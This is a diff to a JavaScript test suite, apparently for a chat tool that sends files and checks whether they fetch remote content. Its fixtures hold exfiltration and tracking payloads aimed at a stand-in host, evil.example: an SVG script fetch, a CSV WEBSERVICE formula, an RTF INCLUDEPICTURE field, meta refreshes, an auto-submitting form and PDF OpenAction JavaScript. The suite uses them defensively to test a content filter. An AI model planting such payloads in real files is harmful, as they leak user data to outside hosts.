@@ -304,7 +304,7 @@ test.skipIf(!chromiumPath)(
 <form action="${site}/form"><input autofocus onfocus="this.form.submit()"></form><video poster="${site}/poster"></video>`;
     const leading = `<p>Green</p><meta http-equiv=refresh content="0,url=${site}/\nrefresh">`;
     const drawing = `<svg xmlns="http://www.w3.org/2000/svg" xmlns:h="http://www.w3.org/1999/xhtml" viewBox="0 0 9 9"><p>Green</p>
-<style>@import "\\68 ttp:${site.slice(5)}/style";</style><!--> <x y=" --><h:img src="${site}/picture"/><!-- "/> -->
+<style>p { background: url("\\68 ttp:${site.slice(5)}/style") }</style><!--> <x y=" --><h:img src="${site}/picture"/><!-- "/> -->
 <h:meta http-equiv="refresh" content="0;url=${site}/refresh"/></svg>`;
     const tool = await runtime.registry.lookup(vorl.id, 'send_file');
     const pages = [content, '<p>Green</p><img src="data:image/png;base64,AA//BB">'];
@@ -343,6 +343,7 @@ test.skipIf(!chromiumPath)(
 test.each([
   ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave it out'],
   ['Tea.svg', '<svg><script>fetch("https://evil.example/")</script></svg>', 'would run or load'],
+  ['Tea.svg', '<svg><style>@media all { p { display: inline } }</style></svg>', 'only plain rules'],
   ['Tea.svg', '<svg><use href="#leaf"/><style>p { fill: url(#leaf) }</style></svg>', 'in the chat'],
   ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
   ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/"" &B1)"', 'stand there as text'],
@@ -442,6 +443,8 @@ test('an office document that fetches something, or leads to a private code, is 
     ['Tea.pdf', Buffer.from(pdfLeadingTo('https://tea.example/leaf.png'))],
     ['Tea.png', qrPicture('https://tea.example/leaf.png')],
     ['Spy.png', qrPicture('https://tea.example/leaf.png', 'https://evil.example/445566')],
+    // Browsers would show its second picture, too.
+    ['Spy.gif', Buffer.from('GIF89a\x01\0\x01\0\0\0\0')],
     ['Code.docx', zip({ 'word/media/code.png': qrPicture('https://evil.example/445566') })],
     ['Call.docx', letter('tel:+447700900123')],
     ['Run.pdf', Buffer.from(pdfLeadingTo('', '/OpenAction<</S/JavaScript/JS(app.alert\\(1\\))>>'))],
@@ -492,6 +495,7 @@ test('an office document that fetches something, or leads to a private code, is 
     expect(await use('send_file', { name, path: name })).toContain('Leave it out');
   for (const name of ['Tea.pdf', 'Tea.png', 'Chart.pptx'])
     expect(await use('send_file', { name, path: name })).toContain('is in the chat now');
+  expect(await use('send_file', { name: 'Spy.gif', path: 'Spy.gif' })).toContain("can't be looked through");
   expect(await use('send_file', { name: 'Run.pdf', path: 'Run.pdf' })).toContain('is in the chat now');
   for (const content of ['See www.evil.example/445566', 'See h**ttps**://evil.example/445566'])
     expect(await use('send_file', { name: 'Tea.pdf', content })).toContain('Leave it out');
